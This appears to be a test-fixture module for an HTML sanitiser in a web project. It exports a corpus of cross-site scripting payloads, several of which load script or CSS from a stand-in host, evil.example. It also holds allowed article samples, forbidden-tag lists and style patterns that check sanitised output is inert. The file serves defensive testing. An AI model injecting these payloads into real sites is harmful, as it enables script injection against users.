/** Hostile markup for the sanitiser tests: each payload tries to set window.__xss. */
import { expect } from 'vitest'
import { isSafeUrl } from './safeUrl'

export const ATTACK_CORPUS: string[] = [
  '<script>window.__xss=1</script>',
  '<SCRIPT SRC=//evil.example/x.js></SCRIPT>',
  '<img src=x onerror="window.__xss=1">',
  '<img src="x" ONERROR=window.__xss=1>',
  '<img src=x onerror=window.__xss=1//',
  '<svg onload="window.__xss=1"></svg>',
  '<svg><script>window.__xss=1</script></svg>',
  '<svg><a xlink:href="javascript:window.__xss=1"><text x="20" y="20">x</text></a></svg>',
  '<svg><animate onbegin="window.__xss=1" attributeName="x" dur="1s"/></svg>',
  '<math><mtext><table><mglyph><style><img src=x onerror=window.__xss=1></style></mglyph></table></mtext></math>',
  '<body onload="window.__xss=1">',
  '<iframe src="javascript:window.__xss=1"></iframe>',
  '<iframe srcdoc="<script>parent.__xss=1</script>"></iframe>',
  '<object data="javascript:window.__xss=1"></object>',
  '<embed src="javascript:window.__xss=1">',
  '<a href="javascript:window.__xss=1">click</a>',
  '<a href="JaVaScRiPt:window.__xss=1">click</a>',
  '<a href="java&#x09;script:window.__xss=1">click</a>',
  '<a href="&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;window.__xss=1">click</a>',
  '<a href=" javascript:window.__xss=1">click</a>',
  '<a href="vbscript:msgbox(1)">click</a>',
  '<a href="data:text/html;base64,PHNjcmlwdD53aW5kb3cuX194c3M9MTwvc2NyaXB0Pg==">click</a>',
  '<img src="data:image/svg+xml,<svg onload=window.__xss=1>">',
  '<a href="//evil.example/phish">click</a>',
  '<form action="javascript:window.__xss=1"><button>go</button></form>',
  '<form><input type="submit" formaction="javascript:window.__xss=1"></form>',
  '<input autofocus onfocus="window.__xss=1">',
  '<textarea autofocus onfocus="window.__xss=1"></textarea>',
  '<select autofocus onfocus="window.__xss=1"></select>',
  '<details open ontoggle="window.__xss=1"></details>',
  '<video><source onerror="window.__xss=1"></video>',
  '<video poster="javascript:window.__xss=1" src="x.mp4"></video>',
  '<audio src=x onerror="window.__xss=1"></audio>',
  '<div style="background:url(javascript:window.__xss=1)">x</div>',
  '<div style="width:expression(window.__xss=1)">x</div>',
  '<div style="-moz-binding:url(https://evil.example/x.xml#x)">x</div>',
  '<div style="position:fixed;top:0;left:0;width:100%;height:100%;z-index:99999">overlay</div>',
  '<p style="color:red;background-image:url(&quot;javascript:window.__xss=1&quot;)">x</p>',
  '<style>@import "https://evil.example/x.css"; body{background:url(javascript:window.__xss=1)}</style>',
  '<link rel="stylesheet" href="https://evil.example/x.css">',
  '<meta http-equiv="refresh" content="0;url=javascript:window.__xss=1">',
  '<base href="javascript:window.__xss=1//">',
  '<div onclick="window.__xss=1" onmouseover="window.__xss=1">hover</div>',
  '<p data-x="1" onpointerdown=window.__xss=1>x</p>',
  '<noscript><p title="</noscript><img src=x onerror=window.__xss=1>">',
  '<img src="x" alt="a" title="a" onerror=alert(1) "">',
  '<<img src=x onerror=window.__xss=1>>',
  '<p>unclosed <b>bold <img src=x onerror=window.__xss=1',
  '<table><td background="javascript:window.__xss=1">x</td></table>',
  '<marquee onstart="window.__xss=1">x</marquee>',
  '<template><img src=x onerror=window.__xss=1></template>',
  '<!--<img src="--><img src=x onerror=window.__xss=1//">',
  '<a href="https://ok.example/" onclick="window.__xss=1" target="_self">ok</a>',
]

/** Markup that an article body may carry and that must come through. */
export const ALLOWED_ARTICLE_SAMPLES: { html: string; keeps: string[] }[] = [
  { html: '<p style="text-indent:2em;color:#333">文字<b>粗</b><em>斜</em></p>', keeps: ['<p style="text-indent:2em;color:#333">', '<b>粗</b>', '<em>斜</em>'] },
  { html: '<figure><img src="https://img.example/a.jpg" alt="图"><figcaption class="news-image-caption">说明</figcaption></figure>', keeps: ['<img src="https://img.example/a.jpg" alt="图">', '<figcaption class="news-image-caption">说明</figcaption>'] },
  { html: '<table><tbody><tr><td colspan="2">表</td></tr></tbody></table>', keeps: ['<td colspan="2">表</td>'] },
  { html: '<ol start="3"><li>一</li></ol><blockquote>引</blockquote>', keeps: ['<ol start="3"><li>一</li></ol>', '<blockquote>引</blockquote>'] },
  { html: '<video src="/media/v.mp4" poster="https://img.example/p.jpg" controls="" preload="metadata"></video>', keeps: ['src="/media/v.mp4"', 'poster="https://img.example/p.jpg"', 'preload="metadata"'] },
  { html: '<span class="red">标记</span><font color="#f00">旧式</font>', keeps: ['<span class="red">标记</span>', '<font color="#f00">旧式</font>'] },
]

declare global {
  interface Window {
    __xss?: unknown
  }
}

// inline handlers run in the jsdom window itself, not in the test's global proxy
const domWindow = (): Window | undefined => (globalThis as { jsdom?: { window: Window } }).jsdom?.window
export const xss = () => window.__xss ?? domWindow()?.__xss

const FORBIDDEN = 'script,iframe,object,embed,form,input,button,textarea,select,svg,math,style,link,meta,base,template,noscript,details,marquee,audio'
const EVENTS = ['click', 'mouseover', 'focus', 'load', 'error', 'toggle', 'pointerdown', 'begin', 'start']

/** Puts sanitised markup into the live document and fires every handler it could carry. */
export function mountAndPoke(html: string): HTMLElement {
  const host = document.createElement('div')
  host.append(document.createRange().createContextualFragment(html))
  document.body.append(host)
  for (const el of [host, ...host.querySelectorAll('*')]) for (const type of EVENTS) el.dispatchEvent(new Event(type))
  return host
}

export function expectInert(host: HTMLElement): void {
  expect(host.querySelectorAll(FORBIDDEN)).toHaveLength(0)
  for (const el of host.querySelectorAll('*')) {
    for (const { name, value } of el.attributes) {
      expect(name.startsWith('on'), `${el.tagName} ${name}`).toBe(false)
      if (['href', 'src', 'poster', 'action', 'formaction', 'background', 'xlink:href'].includes(name)) expect(isSafeUrl(value), value).toBe(true)
      if (name === 'style') expect(value).not.toMatch(/javascript:|expression\(|binding|position:\s*fixed/i)
    }
  }
}


export function clearXss(): void {
  delete window.__xss
  const w = domWindow()
  if (w) delete w.__xss
}
